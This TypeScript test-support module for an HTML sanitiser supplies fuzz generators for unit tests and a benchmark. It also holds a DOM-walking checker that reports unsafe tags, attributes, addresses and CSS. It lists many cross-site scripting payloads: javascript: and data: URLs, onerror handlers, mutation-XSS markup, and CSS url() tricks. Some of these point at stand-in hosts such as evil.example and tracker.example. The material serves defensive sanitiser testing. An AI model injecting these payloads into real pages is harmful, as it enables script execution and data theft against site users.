/*
 * Builds markup strings and judges markup by parsing it. Addresses flow from BAD_ADDRESSES into
 * ATTACKS, and both feed the random soup, so an address added once reaches all three. The checker
 * walks the parsed tree instead of searching the text, which needs a DOM document, and it resolves
 * addresses against BASE. The generator at the end is the counterpart: nested formatting made of
 * allowed tags alone, with no attributes.
 */
import fc from 'fast-check';

// Attacks on the HTML sanitiser, a checker that finds anything harmful left in its output, and
// fuzz inputs; shared by the unit tests and the benchmark.

export const BASE = 'https://dealer.example:8443/ZAVIDUZ/';
/**
 * Compared as a string with URL.origin, so it must be the scheme, host and port of BASE with no
 * trailing slash.
 */
export const ORIGIN = 'https://dealer.example:8443';
const REMOTE = 'https://tracker.example/pixel.gif';

/** Addresses that must never survive in a link or a picture. */
export const BAD_ADDRESSES = [
  'javascript:alert(1)', 'JaVaScRiPt:alert(1)', ' javascript:alert(1)', 'java\tscript:alert(1)', 'java\nscript:alert(1)',
  'java&#x09;script:alert(1)', '&#106;avascript:alert(1)', '&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)',
  'javascript&colon;alert(1)', '\u0001javascript:alert(1)', 'vbscript:msgbox(1)', 'VBScript:msgbox(1)',
  'data:text/html,<script>alert(1)</script>', 'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', ' data:image/svg+xml,<svg onload=alert(1)>',
];

/**
 * The spread at the end runs while the module loads, so BAD_ADDRESSES has to be declared first. It
 * adds three entries per address: a link, a picture and a srcset.
 */
export const ATTACKS: string[] = [
  '<script>alert(1)</script>', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>', '<scr<script>ipt>alert(1)</script>',
  '<img src=x onerror=alert(1)>', '<div onclick="alert(1)">tap</div>', '<p OnMouseOver=alert(1)>x</p>',
  '<svg><script>alert(1)</script></svg>', '<svg onload=alert(1)>', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mi><table><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>"></path></textarea></mtext></svg></mglyph></mi></table></mi></math>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>', '<object data="javascript:alert(1)"></object>', '<embed src="javascript:alert(1)">',
  '<form action="javascript:alert(1)"><button>go</button></form>', '<form action="https://evil.example/"><input name=p></form>',
  '<button formaction="javascript:alert(1)">x</button>', '<input type=image src=x onerror=alert(1)>', '<isindex action=javascript:alert(1)>',
  '<style>body{background:url(https://evil.example/x)}</style>', '<link rel=stylesheet href=https://evil.example/x.css>',
  '<meta http-equiv=refresh content="0;url=javascript:alert(1)">', '<base href="https://evil.example/">',
  '<template><img src=x onerror=alert(1)></template>', '<details open ontoggle=alert(1)>', '<video><source onerror=alert(1)></video>',
  `<img src="${REMOTE}">`, `<img src="//tracker.example/p.gif">`,
  `<img srcset="${ORIGIN}/a.png 1x, ${REMOTE} 2x">`, `<img src="${ORIGIN}/a.png" srcset="${REMOTE}">`,
  `<p style="background:url(${REMOTE})">x</p>`, `<p style="background-image:url(${REMOTE})">x</p>`, `<p style="background-image: u\\rl(${REMOTE})">x</p>`,
  `<p style="background-image:image-set('${REMOTE}' 1x)">x</p>`, '<p style="width:expression(alert(1))">x</p>', '<p style="behavior:url(x.htc)">x</p>',
  '<p style="position:fixed;inset:0;z-index:9999">cover</p>', `<p style="list-style-image:url(${REMOTE})">x</p>`,
  `<p style="@import '${REMOTE}'">x</p>`, '<div id="app">clobber</div><form name="getElementById"></form>', '<p class="van-overlay">x</p>',
  '<!--<img src="--><img src=x onerror=alert(1)//">', '<![CDATA[><img src=x onerror=alert(1)>]]>', '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">x</a>',
  ...BAD_ADDRESSES.flatMap((a) => [`<a href="${a}">x</a>`, `<img src="${a}">`, `<img srcset="${a} 1x">`]),
];

/**
 * Names are lower case because dangers lowers tagName before the lookup. Being an allow list, it
 * reports a tag nobody thought of.
 */
const ALLOWED_TAGS = new Set([
  'p', 'br', 'div', 'span', 'font', 'b', 'strong', 'i', 'em', 'u', 's', 'strike', 'del', 'ins', 'sub', 'sup', 'small', 'big',
  'mark', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'ul', 'ol', 'li', 'dl', 'dt', 'dd', 'blockquote', 'pre', 'code', 'hr', 'a', 'img',
  'table', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td', 'caption', 'colgroup', 'col', 'figure', 'figcaption', 'center',
]);
/**
 * matchAll throws on a pattern without the g flag, so the flag has to stay.
 */
const URL_FUNCTIONS = /(?:url|image-set|image|cross-fade|element|src|expression)\s*\(/gi;

/**
 * Relative addresses count as the page's own: "a.png" resolves below BASE and passes, while
 * "//tracker.example/p.gif" takes over the https scheme but names another host and fails. An empty
 * address resolves to BASE and passes.
 */
function onOrigin(address: string): boolean {
  try {
    const url = new URL(address, BASE);
    // The protocol test is not redundant: a blob: URL reports the origin of the address inside it
    // and would pass on origin alone.
    return (url.protocol === 'https:' || url.protocol === 'http:') && url.origin === ORIGIN;
  } catch {
    // An address that cannot be parsed counts as foreign, so it is reported and not skipped.
    return false;
  }
}

/**
 * Unlike onOrigin, this lets a link go to any host and checks the scheme alone. The URL parser
 * drops leading blanks and control characters and removes tabs and line breaks, so
 * "java\tscript:alert(1)" is seen as javascript: and fails.
 */
function safeLink(address: string): boolean {
  try {
    return ['http:', 'https:', 'mailto:', 'tel:'].includes(new URL(address, BASE).protocol);
  } catch {
    return false;
  }
}

/** What is harmful in an HTML text, read as the page would read it (parsed twice, for mutations). */
export function dangers(html: string): string[] {
  const found: string[] = [];
  // Content of a template belongs to an inert document: scripts do not run, pictures do not load
  // and handlers do not fire while it is examined.
  const box = document.createElement('template');
  box.innerHTML = html;
  // Serialising and parsing again exposes markup that changes its structure on the second reading.
  box.innerHTML = box.innerHTML;
  // The walk does not enter the content of a nested template, but such a template is itself
  // reported as a tag that is not allowed.
  for (const element of box.content.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase();
    // The namespace matters as well as the name: an "a" inside svg has an allowed name but is an
    // SVG element, so it is reported.
    if (!ALLOWED_TAGS.has(tag) || element.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`tag ${tag}`);
    for (const { name, value } of element.attributes) {
      if (name.startsWith('on')) found.push(`${tag} ${name}`);
      // These are reported whatever their value. An id, name or class could collide with the
      // page's own elements and styles, as "app" and "van-overlay" in ATTACKS try to.
      if (['srcdoc', 'action', 'formaction', 'xlink:href', 'id', 'name', 'class'].includes(name)) found.push(`${tag} ${name}`);
      if (name === 'href' && (tag !== 'a' || !safeLink(value))) found.push(`${tag} href=${value}`);
      if (name === 'src' && !onOrigin(value)) found.push(`${tag} src=${value}`);
      // Each candidate is cut at its first blank to drop the "1x" part. One foreign candidate
      // reports the whole attribute. A comma inside an address also splits it, but a data: address
      // still fails on its first piece.
      if (name === 'srcset' && value.split(',').some((c) => !onOrigin(c.trim().split(/\s+/)[0]))) found.push(`${tag} srcset=${value}`);
      if (name === 'style') {
        // A backslash is refused outright because CSS escapes can spell url as "u\rl", which the
        // function pattern below would not recognise. The word position matches anywhere, so
        // background-position is reported too.
        if (/[\\@]|position|z-index/i.test(value)) found.push(`${tag} style=${value}`);
        for (const m of value.matchAll(URL_FUNCTIONS)) {
          // Slicing at the match lets ^ test this very occurrence. Only url("...") with double
          // quotes is accepted, so an unquoted address is reported even on ORIGIN, and so is any
          // other function.
          const inner = /^url\(\s*"([^"]*)"\s*\)/i.exec(value.slice(m.index));
          if (!inner || !onOrigin(inner[1])) found.push(`${tag} style=${value}`);
        }
      }
    }
  }
  return found;
}

/**
 * Mostly single tokens and not whole tags, so that joining them yields unclosed, misnested and
 * half-quoted markup.
 */
const pieces = fc.constantFrom(
  '<', '>', '/', '"', "'", '=', ' ', '\t', '\n', '<!--', '-->', '</', '<![CDATA[', ']]>', '&#', '&lt;', ';', 'x', '1',
  'script', 'img', 'svg', 'math', 'mtext', 'mglyph', 'style', 'iframe', 'a', 'p', 'form', 'table', 'textarea', 'noscript',
  'template', 'title', 'select', 'option', 'object', 'embed', 'base', 'details', 'xmp', 'plaintext', 'noembed',
  'onerror', 'onload', 'href', 'src', 'srcset', 'style', 'srcdoc', 'action', 'formaction', 'xlink:href', 'alt',
  'alert(1)', 'url(', ')', REMOTE, ORIGIN + '/ok.png', 'expression(', ...BAD_ADDRESSES,
);

/** Random soup of markup pieces and attack fragments. */
export const soup = fc.array(fc.oneof(pieces, fc.constantFrom(...ATTACKS), fc.string({ maxLength: 4 })), { maxLength: 40 }).map((a) => a.join(''));

/** Random well-formed harmless formatting with its visible text. */
const TEXT = fc.stringMatching(/^[a-z0-9 \u4e00-\u4e0f]{1,8}$/);
const FORMAT_TAGS = ['b', 'strong', 'i', 'em', 'u', 'p', 'span', 'li', 'h3', 'blockquote', 'sub', 'sup'];
/**
 * Hides the DOM's global Node type within this module. A string is a text leaf.
 */
type Node = string | { tag: string; children: Node[] };
/**
 * TEXT must stay the first choice: fast-check favours the first one as depth grows, which ends the
 * recursion, and shrinks failing cases towards it.
 */
const node: fc.Arbitrary<Node> = fc.letrec<{ node: Node }>((tie) => ({
  node: fc.oneof({ depthSize: 'small', withCrossShrink: true },
    TEXT,
    fc.record({ tag: fc.constantFrom(...FORMAT_TAGS), children: fc.array(tie('node'), { maxLength: 3 }) })),
})).node;

/**
 * Inserts text unescaped, which works because TEXT cannot produce "<" or "&". A list item gets a
 * list of its own, so { tag: 'li', children: ['a'] } becomes <ul><li>a</li></ul>.
 */
function render(n: Node): string {
  if (typeof n === 'string') return n;
  const inner = n.children.map(render).join('');
  return n.tag === 'li' ? `<ul><li>${inner}</li></ul>` : `<${n.tag}>${inner}</${n.tag}>`;
}

export const formatting = fc.array(node, { minLength: 1, maxLength: 4 }).map((nodes) => nodes.map(render).join(''));
